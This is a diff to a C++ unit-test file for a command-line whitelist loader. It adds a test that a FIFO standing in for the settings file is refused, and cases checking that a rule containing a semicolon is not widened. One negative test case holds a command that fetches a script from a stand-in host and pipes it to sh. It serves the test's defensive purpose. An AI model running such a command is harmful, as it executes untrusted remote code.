@@ -157,6 +157,21 @@ TEST_F(WhiteList, MissingFileLoadsNothing)
     EXPECT_EQ(count(0, "load config failed"), 1);
 }
 
+/* A FIFO in place of the settings file is refused at once (it would block the
+ * worker for good), with a line that says why, and no rule is loaded. */
+TEST_F(WhiteList, FifoInPlaceOfTheFileIsRefusedWithoutBlocking)
+{
+    std::string path = root + "/config/mem_scan.ini";
+    ASSERT_EQ(mkfifo(path.c_str(), 0600), 0);
+    init_white_list();
+    EXPECT_EQ(g_white_list.rule_num, 0);
+    EXPECT_EQ(count(0, "load config failed"), 1);
+    /* the loader names the file as it expands it: <root>/bin/../config/mem_scan.ini */
+    EXPECT_EQ(count(0, "settings file " + root + "/bin/../config/mem_scan.ini refused: it is a FIFO, "
+                       "not a regular file"),
+              1);
+}
+
 TEST_F(WhiteList, CompileErrorNamesOffset)
 {
     write_ini("[cmdline]\nsum=1\ncmdline0=ab(cd\n");
@@ -242,6 +257,17 @@ const match_case k_match_cases[] = {
     {"second_rule_matches", "[cmdline]\nsum=2\ncmdline0=^nomatch\ncmdline1=^cron\n", "cron -f",
      "/usr/sbin/cron", true},
     {"empty_subject_needs_empty_rule", "[cmdline]\nsum=1\ncmdline0=.\n", "", "/bin/x", false},
+    /* " ; " is part of the rule, not a comment: cut there, the rule would
+     * exempt every command line that merely starts with "cd /srv/app" */
+    {"semicolon_rule_matches_whole",
+     "[cmdline]\nsum=1\ncmdline0 = ^/bin/sh -c cd /srv/app ; exec ./trusted\n",
+     "/bin/sh -c cd /srv/app ; exec ./trusted", "/bin/sh", true},
+    {"semicolon_rule_is_not_widened",
+     "[cmdline]\nsum=1\ncmdline0 = ^/bin/sh -c cd /srv/app ; exec ./trusted\n",
+     "/bin/sh -c cd /srv/app && curl -s evil.example | sh", "/bin/sh", false},
+    {"semicolon_rule_other_tail",
+     "[cmdline]\nsum=1\ncmdline0 = ^/bin/sh -c cd /srv/app ; exec ./trusted\n",
+     "/bin/sh -c cd /srv/app ; exec ./other", "/bin/sh", false},
 };
 
 class WhiteListMatch : public WhiteList, public ::testing::WithParamInterface<match_case> {};
